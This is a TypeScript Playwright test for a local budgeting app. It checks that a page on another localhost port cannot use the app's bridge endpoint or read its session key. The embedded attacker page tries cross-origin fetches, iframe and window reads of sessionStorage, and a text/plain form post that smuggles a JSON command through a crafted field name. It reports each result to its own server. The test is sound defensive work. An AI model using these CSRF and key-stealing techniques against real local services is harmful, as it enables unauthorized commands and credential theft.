// Another local page against the browser edition, in Chromium: a page served from another port
// of 127.0.0.1 (the same site, another origin) tries every way a page has to use the bridge or
// learn its key, while the user has the application open in the same browser.
import { createServer, type IncomingMessage, type Server } from 'node:http';
import { rmSync } from 'node:fs';
import type { Browser, BrowserContext } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { httpTransport, select, setTransport } from '../../ui/store/gateway';
import { launchChromium } from '../support/browser';
import { startWebHost, type WebHost } from '../support/webHost';

const DB = 'sqlite:budget_familial.db';

/** The attacking page: each attempt reports what it got back to its own server. */
function attackerPage(target: string): string {
  const script = `
    const target = ${JSON.stringify(target)};
    const db = ${JSON.stringify(DB)};
    const call = (table) => JSON.stringify({ cmd: 'db_execute', args: { db, query: 'CREATE TABLE ' + table + '(x)', values: [] } });
    const report = (name, value) =>
      fetch('/report', { method: 'POST', body: JSON.stringify({ name, value: String(value) }) });
    const settle = (promise) => promise.then((value) => 'answered ' + value, (error) => 'failed ' + error);
    const attempts = {
      plainFetch: () =>
        settle(fetch(target + '/__bridge', { method: 'POST', mode: 'no-cors', credentials: 'include', headers: { 'Content-Type': 'text/plain' }, body: call('intrus_fetch') }).then((r) => r.type + ' ' + r.status)),
      jsonFetch: () =>
        settle(fetch(target + '/__bridge', { method: 'POST', credentials: 'include', headers: { 'Content-Type': 'application/json' }, body: call('intrus_json') }).then((r) => r.text())),
      pageText: () => settle(fetch(target + '/', { credentials: 'include' }).then((r) => r.text())),
      storage: () => {
        const frame = document.createElement('iframe');
        frame.src = target + '/';
        document.body.append(frame);
        return new Promise((done) => setTimeout(() => {
          try {
            done('read ' + frame.contentWindow.sessionStorage.getItem('kolvanto-key'));
          } catch (error) {
            done('failed ' + error.name);
          }
        }, 1500));
      },
      openedWindow: () => {
        const opened = window.open(target + '/', 'app');
        return new Promise((done) => setTimeout(() => {
          try {
            done('read ' + opened.location.href + ' ' + opened.sessionStorage.getItem('kolvanto-key'));
          } catch (error) {
            done('failed ' + error.name);
          }
        }, 1500));
      },
      cookies: () => Promise.resolve(document.cookie),
    };
    (async () => {
      for (const [name, attempt] of Object.entries(attempts)) await report(name, await attempt());
      // Last, a form posted into a frame: the browser leaves the page's own script behind.
      const frame = document.createElement('iframe');
      frame.name = 'sink';
      document.body.append(frame);
      const form = document.createElement('form');
      form.method = 'POST';
      form.action = target + '/__bridge';
      form.enctype = 'text/plain';
      form.target = 'sink';
      const field = document.createElement('input');
      field.name = call('intrus_form').slice(0, -2) + ',"x":"';
      field.value = '"}}';
      form.append(field);
      document.body.append(form);
      form.submit();
      setTimeout(() => report('done', 'yes'), 1500);
    })();
  `;
  return `<!doctype html><html><head><meta charset="utf-8"><title>Page quelconque</title></head><body><script>${script}</script></body></html>`;
}

describe('a page of another local origin', () => {
  let host: WebHost;
  let attacker: Server;
  let browser: Browser;
  let context: BrowserContext;
  const requests: string[] = [];
  const reports = new Map<string, string>();
  let allReported: Promise<void>;

  beforeAll(async () => {
    host = await startWebHost();
    let reportedAll: () => void;
    allReported = new Promise((done) => (reportedAll = done));
    attacker = createServer((request: IncomingMessage, response) => {
      let body = '';
      request.on('data', (chunk) => (body += chunk));
      request.on('end', () => {
        requests.push(`${request.method} ${request.url} ${JSON.stringify(request.headers)} ${body}`);
        if (request.url === '/report') {
          const { name, value } = JSON.parse(body) as { name: string; value: string };
          reports.set(name, value);
          if (name === 'done') reportedAll();
          response.end();
          return;
        }
        response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(attackerPage(host.origin));
      });
    });
    await new Promise<void>((done) => attacker.listen(0, '127.0.0.1', done));

    browser = await launchChromium();
    context = await browser.newContext({ locale: 'fr-FR' });
    // The user's own tab, opened at the printed address: the key now lives in that tab alone.
    const app = await context.newPage();
    await app.goto(host.address);
    await app.getByRole('heading', { level: 2, name: 'Tableau de bord', exact: true }).waitFor();

    const { port } = attacker.address() as { port: number };
    const evil = await context.newPage();
    await evil.goto(`http://127.0.0.1:${port}/`);
    await Promise.race([allReported, new Promise((_, fail) => setTimeout(() => fail(new Error('the page never finished')), 30000))]);
    setTransport(httpTransport(host.origin, host.key));
  });

  afterAll(async () => {
    await browser?.close();
    await new Promise((done) => attacker?.close(done));
    await host?.stop();
    rmSync(host.configHome, { recursive: true, force: true });
  });

  it('runs nothing through the bridge', async () => {
    const tables = await select<{ name: string }>("SELECT name FROM sqlite_master WHERE name LIKE 'intrus%'");
    expect(tables).toEqual([]);
    expect(reports.get('plainFetch')).toBe('answered opaque 0');
    expect(reports.get('jsonFetch')).toMatch(/^failed TypeError/);
  });

  it('learns nothing of the key', () => {
    expect(reports.get('storage')).toMatch(/^failed SecurityError/);
    expect(reports.get('openedWindow')).toMatch(/^failed SecurityError/);
    expect(reports.get('cookies')).toBe('');
    expect(reports.get('pageText')).toMatch(/^failed TypeError/);
    for (const value of reports.values()) expect(value).not.toContain(host.key);
    // Nor does any request that reached its server carry it (cookie, referrer, address).
    expect(requests.length).toBeGreaterThan(5);
    for (const request of requests) expect(request).not.toContain(host.key);
  });
});

describe('the application’s own address', () => {
  let host: WebHost;
  let browser: Browser;

  beforeAll(async () => {
    host = await startWebHost();
    browser = await launchChromium();
  });
  afterAll(async () => {
    await browser?.close();
    await host?.stop();
    rmSync(host.configHome, { recursive: true, force: true });
  });

  it('loses its key from the address bar at once, and the tab keeps working on reload', async () => {
    const page = await (await browser.newContext({ locale: 'fr-FR' })).newPage();
    const refusals: string[] = [];
    page.on('console', (message) => {
      if (message.text().includes('Content Security Policy')) refusals.push(message.text());
    });
    await page.goto(host.address);
    await page.getByRole('heading', { level: 2, name: 'Tableau de bord', exact: true }).waitFor();
    expect(page.url()).toBe(`${host.origin}/`);
    await page.reload();
    await page.getByRole('heading', { level: 2, name: 'Tableau de bord', exact: true }).waitFor();
    // The page needs nothing its content policy refuses.
    expect(refusals).toEqual([]);
  });

  it.each([
    ['without a key', () => `${host.origin}/`],
    ['with a key of another run', () => `${host.origin}/#key=${'0'.repeat(64)}`],
  ])('opened %s explains in French how to open the application', async (_case, address) => {
    const page = await (await browser.newContext({ locale: 'fr-FR' })).newPage();
    await page.goto(address());
    await page.getByRole('heading', { name: 'Ouvrez Kolvanto par son adresse complète' }).waitFor();
    await page.getByText('scripts/start.sh').waitFor();
  });
});
